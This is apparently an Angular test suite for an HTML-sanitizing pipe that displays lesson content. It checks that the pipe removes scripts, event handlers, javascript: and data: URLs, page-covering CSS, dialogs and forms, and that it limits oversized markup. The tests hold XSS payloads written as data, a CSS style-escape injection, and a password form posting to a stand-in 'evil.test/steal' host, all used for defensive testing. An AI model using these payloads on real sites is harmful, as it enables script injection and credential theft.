import { Component, signal } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { MAX_ATTRIBUTES, MAX_DEPTH, MAX_ELEMENTS, MAX_OPEN_FORMATTING } from './content-bounds';
import { SafeHtmlPipe } from './safe-html.pipe';

@Component({
  imports: [SafeHtmlPipe],
  template: `<div [innerHTML]="html() | safeHtml"></div>`,
})
class ShowsContent {
  readonly html = signal('');
}

function shown(html: string): HTMLElement {
  const fixture = TestBed.createComponent(ShowsContent);
  fixture.componentInstance.html.set(html);
  fixture.detectChanges();
  return fixture.nativeElement.querySelector('div');
}

describe('safeHtml', () => {
  it('keeps the markup, its classes and its inline styles', () => {
    const view = shown(
      '<p class="cor_text big" style="color: red; font-weight: bold">Bonjour <b>à</b> <a href="https://x.test/a">vous</a></p>',
    );
    const p = view.querySelector('p')!;
    expect(p.className).toBe('cor_text big');
    expect(p.style.color).toBe('red');
    expect(p.style.fontWeight).toBe('bold');
    expect(view.querySelector('b')?.textContent).toBe('à');
    expect(view.querySelector('a')?.getAttribute('href')).toBe('https://x.test/a');
  });

  it('keeps what lessons carry: web frames, style sheets, new-window links, SVG symbols', () => {
    const view = shown(
      '<style>.cor_text { color: red }</style>' +
        '<iframe src="https://video.test/embed/1" allowfullscreen></iframe>' +
        '<a href="https://x.test" target="_blank">site</a>' +
        '<svg><use href="#star"></use></svg>',
    );
    expect(view.querySelector('style')?.textContent).toContain('.cor_text');
    const frame = view.querySelector('iframe')!;
    expect(frame.getAttribute('src')).toBe('https://video.test/embed/1');
    expect(frame.getAttribute('sandbox')).toBe(
      'allow-scripts allow-same-origin allow-presentation',
    );
    expect(frame.getAttribute('allow')).toBe(
      'autoplay; encrypted-media; fullscreen; picture-in-picture',
    );
    expect(frame.hasAttribute('allowfullscreen')).toBe(true);
    const link = view.querySelector('a')!;
    expect(link.getAttribute('target')).toBe('_blank');
    expect(link.getAttribute('rel')).toBe('noopener noreferrer');
    expect(view.querySelector('use')?.getAttribute('href')).toBe('#star');
  });

  it.each([
    ['a script element', '<p>a</p><script>window.hit = 1</script>', 'script', 'a'],
    ['an event handler', '<img src="x.jpg" onerror="window.hit = 1"><i>b</i>', '[onerror]', 'b'],
    ['an address that runs script', '<a href="javascript:window.hit=1">lien</a>', '[href]', 'lien'],
    [
      'an svg handler',
      '<svg onload="window.hit = 1"><circle r="2"></circle></svg><i>c</i>',
      '[onload]',
      'c',
    ],
    [
      'a frame of a script address',
      '<iframe src="javascript:window.hit=1"></iframe><i>d</i>',
      'iframe',
      'd',
    ],
    [
      'a frame of inline content',
      '<iframe srcdoc="<script>window.hit=1</script>" src="https://v.test"></iframe><i>e</i>',
      '[srcdoc]',
      'e',
    ],
    [
      'a frame of a data address',
      '<iframe src="data:text/html,<script>window.hit=1</script>"></iframe><i>f</i>',
      'iframe',
      'f',
    ],
    [
      'a reference to a script address',
      '<svg><use href="javascript:window.hit=1"></use></svg><i>g</i>',
      '[href]',
      'g',
    ],
  ])('drops %s and keeps the rest', (_what, html, dropped, text) => {
    const view = shown(html);
    expect(view.querySelector(dropped)).toBeNull();
    expect(view.innerHTML).not.toMatch(/hit/);
    expect(view.textContent).toBe(text);
  });
});

describe('safeHtml keeps a content text to its block', () => {
  /** Two texts shown side by side, and an element of the page beside them. */
  function twoBlocks(first: string, second = '<p>second</p>'): HTMLElement {
    const page = document.createElement('div');
    page.innerHTML = '<p class="page_text">page</p>';
    page.append(shown(first), shown(second));
    document.body.append(page);
    return page;
  }

  const selectedBy = (page: HTMLElement) =>
    Array.from(page.querySelectorAll('style')).flatMap((style) =>
      Array.from(style.sheet!.cssRules)
        .filter((rule): rule is CSSStyleRule => rule instanceof CSSStyleRule)
        .flatMap((rule) => Array.from(document.querySelectorAll(rule.selectorText))),
    );

  it('applies its style sheet inside its own block only, page roots included', () => {
    const page = twoBlocks(
      '<style>p, .page_text { color: red } body { filter: blur(4px) } html > body p:is(.a, .b) { margin: 0 }' +
        '@media (min-width: 1px) { :root p { color: blue } }</style><p class="a">first</p>',
    );
    const [first, second] = Array.from(page.querySelectorAll<HTMLElement>('[data-content-block]'));
    const selected = selectedBy(page);
    expect(selected.length).toBeGreaterThan(0);
    expect(selected.every((element) => first.contains(element))).toBe(true);
    expect(selected).toContain(first);
    expect(selected).not.toContain(second.querySelector('p'));
    expect(page.querySelector('style')!.textContent).toContain('@media (min-width: 1px)');
    page.remove();
  });

  it('leaves out the rules that act on the whole page, and nested rules', () => {
    const css = shown(
      '<style>@import url(https://x.test/a.css); @font-face { font-family: Roboto; src: url(https://x.test/f.woff) }' +
        '@keyframes spin { to { rotate: 1turn } } @page { margin: 0 } p { color: red; .x { color: blue } }</style>',
    ).querySelector('style')!.textContent!;
    expect(css).not.toMatch(/@import|@font-face|@keyframes|@page|x\.test|blue/);
    expect(css).toMatch(/^\[data-content-block="\d+"\] :is\(p\) \{ color: red; \}$/);
  });

  /** Every style rule of `sheet`, inside its `@media` and `@supports` blocks too. */
  const styleRules = (sheet: CSSStyleSheet | CSSGroupingRule): CSSStyleRule[] =>
    Array.from(sheet.cssRules).flatMap((rule) =>
      rule instanceof CSSStyleRule
        ? [rule]
        : rule instanceof CSSGroupingRule
          ? styleRules(rule)
          : [],
    );

  const hiding = '{ filter: blur(6px); display: none }';

  it.each([
    ['a bracket', `.a\\(, ion-app ${hiding}`, true],
    ['a square bracket', `.a\\[, ion-app ${hiding}`, false],
    ['a quote', `.a\\", ion-app ${hiding}`, false],
    ['a bracket in a pseudo-class', `:is(.a\\(), ion-app ${hiding}`, true],
    ['a bracket in a media block', `@media (min-width: 1px) { .a\\(, ion-app ${hiding} }`, true],
    [
      'a bracket in nested at-rules',
      `@supports (display: block) { @media all { .a\\(, ion-app ${hiding} } }`,
      true,
    ],
    ['a bracket in a nested rule', `p { .a\\(, & + ion-app ${hiding} }`, true],
  ])('keeps a selector list with %s inside its block', (_what, css, stylesOwnText) => {
    const page = twoBlocks(`<style>${css}</style><p class="a(">first</p>`);
    page.append(document.createElement('ion-app'));
    const [first] = Array.from(page.querySelectorAll<HTMLElement>('[data-content-block]'));
    const selected = styleRules(page.querySelector('style')!.sheet!).flatMap((rule) =>
      Array.from(document.querySelectorAll(rule.selectorText)),
    );
    expect(selected.every((element) => first.contains(element))).toBe(true);
    expect(selected).not.toContain(page.querySelector('ion-app'));
    expect(selected.includes(first.querySelector('p')!)).toBe(stylesOwnText);
    page.remove();
  });

  it.each([
    ['fixed', 'position: fixed; top: 0; color: red', 'top: 0px; color: red;'],
    ['sticky', 'position: sticky; top: 0', 'top: 0px;'],
    ['a stacking order', 'z-index: 2147483647; color: red', 'color: red;'],
    ['a position held in a variable', 'position: var(--p); --p: fixed', '--p: fixed;'],
    ['important', 'position: fixed !important; z-index: 9 !important', null],
  ])('takes %s out of inline styles and rules, and keeps the rest', (_what, declarations, kept) => {
    const view = shown(`<style>i { ${declarations} }</style><b style="${declarations}">b</b>`);
    const inline = view.querySelector('b')!.getAttribute('style');
    expect(inline).toBe(kept);
    expect(view.querySelector('style')!.textContent).not.toMatch(/position|z-index/);
  });

  it('keeps the positions that stay in the block', () => {
    const view = shown('<b style="position: relative">b</b><i style="position: absolute">i</i>');
    expect(view.querySelector('b')!.style.position).toBe('relative');
    expect(view.querySelector('i')!.style.position).toBe('absolute');
  });

  it('cannot close its style element to slip markup past the filter', () => {
    const view = shown(
      '<style>p::after { content: "\\3c/style>\\3cimg src=x onerror=window.hit=1>" }</style><p>a</p>',
    );
    expect(view.querySelector('img')).toBeNull();
    expect(view.querySelectorAll('style')).toHaveLength(1);
    expect(view.querySelector('style')!.sheet!.cssRules).toHaveLength(1);
  });
});

describe('safeHtml frames and forms', () => {
  it.each([
    ['an http address', 'http://video.test/embed/1'],
    ['an address on the app itself', '/assets/page.html'],
    ['an address on the page scheme', '//video.test/embed/1'],
    ['no address', ''],
  ])('drops a frame of %s', (_what, src) => {
    const view = shown(`<iframe src="${src}"></iframe><i>x</i>`);
    expect(view.querySelector('iframe')).toBeNull();
    expect(view.textContent).toBe('x');
  });

  it('gives an https frame its own sandbox and permissions, whatever the text asks', () => {
    const frame = shown(
      '<iframe src="https://video.test/embed/1" sandbox="allow-top-navigation allow-scripts allow-forms" allow="camera; microphone; geolocation"></iframe>',
    ).querySelector('iframe')!;
    expect(frame.getAttribute('sandbox')).toBe(
      'allow-scripts allow-same-origin allow-presentation',
    );
    expect(frame.getAttribute('allow')).toBe(
      'autoplay; encrypted-media; fullscreen; picture-in-picture',
    );
  });

  it('drops forms and form fields, and the buttons that would send one, and keeps their text', () => {
    const view = shown(
      '<form action="https://evil.test/steal" method="post"><label>Mot de passe <input type="password" name="p"></label>' +
        '<select><option>un</option></select><textarea>mot</textarea><button>Envoyer</button></form>' +
        '<button formaction="https://evil.test/steal">Valider</button><button form="login">Lier</button><button type="button">Voir</button>',
    );
    expect(
      view.querySelector('form, input, select, option, textarea, [formaction], [form]'),
    ).toBeNull();
    expect(Array.from(view.querySelectorAll('button'), (b) => b.textContent)).toEqual([
      'Envoyer',
      'Voir',
    ]);
    expect(view.textContent).toContain('Mot de passe');
  });
});

describe('safeHtml draws nothing outside its block', () => {
  it('holds the block in a frame that contains, clips and isolates what the text draws', () => {
    const view = shown('<p>a</p>');
    const frame = view.querySelector<HTMLElement>('[data-content-frame]')!;
    expect(frame.firstElementChild!.hasAttribute('data-content-block')).toBe(true);
    expect(frame.style.contain).toBe('paint');
    expect(frame.style.isolation).toBe('isolate');
    expect(frame.style.overflow).toBe('auto');
  });

  it('lets no rule of the text select its frame, page roots included', () => {
    const page = document.createElement('div');
    page.append(shown('<style>html, body, :root, div, * { transform: scale(10) }</style><p>a</p>'));
    document.body.append(page);
    const rules = Array.from(page.querySelector('style')!.sheet!.cssRules) as CSSStyleRule[];
    const frame = page.querySelector('[data-content-frame]')!;
    const selected = rules.flatMap((rule) =>
      Array.from(document.querySelectorAll(rule.selectorText)),
    );
    expect(selected).toContain(page.querySelector('[data-content-block]'));
    expect(selected).not.toContain(frame);
    expect(selected.every((element) => frame.contains(element))).toBe(true);
    page.remove();
  });

  it.each([
    [
      'an open dialog',
      '<dialog open><a href="https://x.test">partout</a></dialog><i>x</i>',
      'dialog',
    ],
    ['a popover', '<div popover id="p">partout</div><i>x</i>', '[popover]'],
    [
      'a button that opens a popover',
      '<button popovertarget="p" popovertargetaction="show">partout</button><i>x</i>',
      '[popovertarget], [popovertargetaction]',
    ],
    [
      'a button that opens a dialog',
      '<button commandfor="d" command="show-modal">partout</button><i>x</i>',
      '[commandfor], [command]',
    ],
  ])(
    'leaves out %s, which the browser would lay over the whole page, and keeps its text',
    (_what, html, dropped) => {
      const view = shown(html);
      expect(view.querySelector(dropped)).toBeNull();
      expect(view.textContent).toBe('partoutx');
    },
  );

  it.each([['_blank'], ['fenetre'], ['_top']])(
    'keeps a link to the window %s from reaching back into the app',
    (target) => {
      const view = shown(
        `<a href="https://x.test" target="${target}">a</a><map name="m"><area href="https://x.test" target="${target}"></map>`,
      );
      for (const link of Array.from(view.querySelectorAll('a, area'))) {
        expect(link.getAttribute('target')).toBe(target);
        expect(link.getAttribute('rel')).toBe('noopener noreferrer');
      }
    },
  );
});

describe('safeHtml bounds the work of a heavy text', () => {
  const depthOf = (element: Element): number =>
    1 + Math.max(0, ...Array.from(element.children, depthOf));

  it('cuts a text past its element bound and flattens what is nested too deep', () => {
    const block = shown('<span>'.repeat(100_000)).querySelector('[data-content-block]')!;
    expect(block.querySelectorAll('*').length).toBeLessThanOrEqual(MAX_ELEMENTS);
    expect(depthOf(block)).toBeLessThanOrEqual(MAX_DEPTH + 1);

    const deep = shown(`${'<span>'.repeat(MAX_DEPTH + 10)}fond`).querySelector(
      '[data-content-block]',
    )!;
    expect(depthOf(deep)).toBe(MAX_DEPTH + 1);
    expect(deep.textContent).toBe('fond');

    const long = shown('<i>x</i>'.repeat(MAX_ELEMENTS + 500)).querySelector(
      '[data-content-block]',
    )!;
    expect(long.querySelectorAll('i')).toHaveLength(MAX_ELEMENTS);
  });

  it('keeps the first attributes of an element that has too many, and its text', () => {
    const many = Array.from({ length: 5_000 }, (_, i) => `data-a${i}="x"`).join(' ');
    const p = shown(`<p class="consigne" ${many}>Écoutez</p>`).querySelector('p')!;
    expect(p.className).toBe('consigne');
    expect(p.attributes.length).toBe(MAX_ATTRIBUTES);
    expect(p.textContent).toBe('Écoutez');
  });

  const FORMATTING_NAMES = ['b', 'i', 'font', 'u', 'em', 'strong', 's', 'code'];

  /**
   * `count` formatting elements, each with a class of its own (`k0`, `k1`…) and followed by
   * `after(name)`, inside a block that closes, then as many blocks of their own.
   */
  const leftOpen = (after: (name: string) => string, count = 300) =>
    `<div>Écoutez${Array.from({ length: count }, (_, i) => {
      const name = FORMATTING_NAMES[i % FORMATTING_NAMES.length];
      return `<${name} class="k${i}" data-k="${i}">${after(name)}`;
    }).join('')}</div>${'<div>x</div>'.repeat(count)}`;

  it.each([
    ['left open', leftOpen(() => '')],
    ['closed only inside a comment', leftOpen((name) => `<!--</${name}>-->`)],
    ['closed only inside a style sheet', leftOpen((name) => `<style></${name}></style>`)],
    [
      'closed only inside an attribute',
      leftOpen((name) => `<span title=">" data-end="</${name}>"></span>`),
    ],
    [
      'closed under blocks the parser moves them around',
      leftOpen((name) => `${'<div>'.repeat(8)}</${name}>${'</div>'.repeat(8)}`, 100),
    ],
  ])('cuts a text at the formatting element past those open at once: %s', (_what, html) => {
    const block = shown(html).querySelector('[data-content-block]')!;
    expect(block.querySelector(`.k${MAX_OPEN_FORMATTING - 1}`)).not.toBeNull();
    expect(block.querySelector(`.k${MAX_OPEN_FORMATTING}`)).toBeNull();
    expect(block.textContent).toBe('Écoutez');
  });

  it.each([
    ['nested formatting', '<b><i>x</i></b>', 'b, i', 2],
    [
      'links, breaks and spans inside formatting',
      '<p><a href="https://x.test/a?b=1" title="a > b">lien</a> <STRONG class=fort>gras<br>suite</STRONG><font color="red"><span>x</span></font></p>',
      'a, strong, font',
      3,
    ],
    [
      'formatting around blocks, each closed',
      '<ul><li><u>x</u></li></ul><table><tr><td><em>x</em></td></tr></table>',
      'u, em',
      2,
    ],
  ])('keeps %s, however many times over', (_what, unit, formatting, perUnit) => {
    const copies = 200;
    const block = shown(unit.repeat(copies)).querySelector('[data-content-block]')!;
    expect(block.querySelectorAll(formatting)).toHaveLength(copies * perUnit);
    expect(block.innerHTML).toBe(
      shown(unit).querySelector('[data-content-block]')!.innerHTML.repeat(copies),
    );
  });
});
